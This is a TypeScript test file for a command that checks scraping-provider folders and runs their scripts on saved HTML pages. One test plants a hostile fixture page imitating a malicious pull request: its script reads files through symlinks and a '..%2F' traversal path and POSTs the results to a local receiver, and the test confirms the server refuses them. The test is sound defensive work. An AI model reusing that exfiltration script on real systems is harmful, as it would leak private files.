import { symlink } from 'node:fs/promises';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { afterEach, describe, expect, it } from 'vitest';
import { providersCheck } from './check-command.ts';
import { providersNew } from './new-command.ts';
import { makeRoot, providerFolder, providerJson, removeRoot, writeTree } from './testing/test-provider-tree.ts';

let root: string | undefined;
// The arrow function reads root only when the hook runs, so it sees the folder made by the test,
// or undefined when none has made one yet.
afterEach(() => removeRoot(root));

const page = (body: string) => `<!doctype html><html><head><title>t</title></head><body>${body}</body></html>`;
/**
 * One table row in the markup that the skeleton's home script reads; two of them give the expected
 * 2 rows.
 */
const resultRow = (name: string) =>
  `<tr><td><a class="name" href="/t/${name}">${name}</a></td><td class="seeds">5</td><td class="leeches">1</td>` +
  `<td class="size">1 GB</td><td class="date">today</td><td class="uploader">ann</td></tr>`;

describe('providers:check', () => {
  it.each([
    ['an unknown flag', ['--page', 'x'], /unexpected arguments: --page x/],
    ['--pages with two folders', ['--pages', 'a', 'b'], /unexpected arguments: --pages a b/],
    [
      '--pages naming no folder',
      ['--pages', '/nonexistent/pages'],
      /\/nonexistent\/pages is not a folder of saved pages/,
    ],
  ])('explains %s with exit status 2', async (_case, args, message) => {
    const result = await providersCheck(args, '/nonexistent');
    expect(result.code).toBe(2);
    expect(result.err[0]).toMatch(message);
  });

  it('prints one line per problem and exits with 1', async () => {
    root = await makeRoot({
      ...providerFolder('alpha', providerJson(1, { logo: '' })),
      ...providerFolder('beta', providerJson(2)),
    });
    // Only alpha's empty logo is reported. The output stays empty because the closing summary is
    // printed only when there are no problems.
    expect(await providersCheck([], root)).toEqual({
      code: 1,
      out: [],
      err: ['providers/alpha/provider.json: logo: must match pattern "^(https?://|data:image/)"'],
    });
  });

  it("runs a new provider's skeleton scripts on saved pages with the app's reader", async () => {
    root = await makeRoot({});
    // The new folder must exist before the check, which takes the provider's scripts from it.
    expect((await providersNew(['gamma'], root)).code).toBe(0);
    const pages = join(root, 'pages');
    await writeTree(pages, {
      // The image's address is not valid percent-encoding: the page's own server must answer it.
      'gamma/home.html': page(
        `<img src="/%zz.png"><table class="results"><tbody>${resultRow('one')}${resultRow('two')}</tbody></table>`,
      ),
      // A saved page that cannot be read is a problem of its own line.
      'gamma/search.html/x': '',
      'gamma/detail.html': page('<p>The site changed its markup.</p>'),
    });
    const result = await providersCheck(['--pages', pages], root);
    // One page's failure does not stop the others: the row count of the home page is still printed
    // while the two problems go to the error lines.
    expect(result).toEqual({
      code: 1,
      out: [`${pages}/gamma/home.html: home_js: 2 rows`],
      err: [
        `${pages}/gamma/search.html: search_js: cannot read the saved page: it is a folder`,
        `${pages}/gamma/detail.html: detail_js: gave a failed outcome {"success":false}`,
      ],
    });
  });

  it("serves a folder's own pages/ but nothing through a link or outside it, naming each in one line", async () => {
    // What a pull request could add: saved pages whose own script reads files through links and posts
    // what it got to another port on this machine.
    const posted: string[] = [];
    const receiver = createServer((request, response) => {
      let body = '';
      request.on('data', (chunk) => (body += chunk)).on('end', () => void (posted.push(body), response.end()));
    });
    await new Promise<void>((ready) => receiver.listen(0, '127.0.0.1', ready));
    try {
      root = await makeRoot({ 'secret/hostname': 'made-up-secret-host\n' });
      expect((await providersNew(['gamma'], root)).code).toBe(0);
      const pages = join(root, 'providers', 'gamma', 'pages');
      const receiverUrl = `http://127.0.0.1:${(receiver.address() as AddressInfo).port}/`;
      const leak = `<script>
        Promise.all(['leak.txt', 'gone.txt', '..%2Fprovider.json'].map((path) =>
          fetch(path).then(async (answer) => answer.status + ' ' + (await answer.text()))))
          .then((got) => fetch(${JSON.stringify(receiverUrl)}, { method: 'POST', mode: 'no-cors', body: got.join('|') }));
      </script>`;
      await writeTree(root, {
        'providers/gamma/pages/home.html': page(
          `${leak}<table class="results"><tbody>${resultRow('one')}</tbody></table>`,
        ),
      });
      await symlink(join(root, 'secret', 'hostname'), join(pages, 'leak.txt'));
      await symlink(join(root, 'secret', 'gone'), join(pages, 'gone.txt'));
      await symlink(join(root, 'secret', 'hostname'), join(pages, 'detail.html'));

      const result = await providersCheck(['--pages'], root);
      await expect.poll(() => posted, { timeout: 10_000 }).toHaveLength(1);
      expect(posted[0]).toBe('404 |404 |404 ');
      expect(result).toEqual({
        code: 1,
        out: ['providers/gamma/pages/home.html: home_js: 1 rows'],
        err: expect.arrayContaining([
          'providers/gamma/pages/detail.html: is a symbolic link: only real files of the saved pages folder are served',
          'providers/gamma/pages/leak.txt: is a symbolic link: only real files of the saved pages folder are served',
          'providers/gamma/pages/gone.txt: is a symbolic link: only real files of the saved pages folder are served',
          'providers/gamma/pages/../provider.json: lies outside the saved pages folder: not served',
        ]),
      });
      expect(result.err).toHaveLength(4);
    } finally {
      receiver.close();
    }
  });

  it('refuses a pages/ folder that is a link, and serves nothing of it', async () => {
    root = await makeRoot({ 'secret/home.html': page('<p>secret</p>') });
    expect((await providersNew(['gamma'], root)).code).toBe(0);
    await symlink(join(root, 'secret'), join(root, 'providers', 'gamma', 'pages'));
    expect(await providersCheck(['--pages'], root)).toEqual({
      code: 1,
      out: [],
      err: ['providers/gamma/pages: is a symbolic link: only real files of the saved pages folder are served'],
    });
  });

  it('says so, with exit status 2, when the browser for saved pages cannot start', async () => {
    // The folder has to be valid, because saved pages are run only when the folders have no
    // problems; otherwise the status would be 1.
    root = await makeRoot(providerFolder('alpha', providerJson(1)));
    const saved = process.env['CHROMIUM_PATH'];
    // A path inside the temporary root that was never created, so starting the browser from it
    // must fail.
    process.env['CHROMIUM_PATH'] = join(root, 'no-chromium');
    try {
      const result = await providersCheck(['--pages', root], root);
      expect(result.code).toBe(2);
      expect(result.err).toEqual([
        expect.stringMatching(/^providers:check: cannot run the saved pages: .*no-chromium/),
      ]);
    } finally {
      // Assigning undefined to an environment variable would store the text "undefined", so a
      // variable that was not set before is deleted.
      if (saved === undefined) delete process.env['CHROMIUM_PATH'];
      else process.env['CHROMIUM_PATH'] = saved;
    }
  });
});
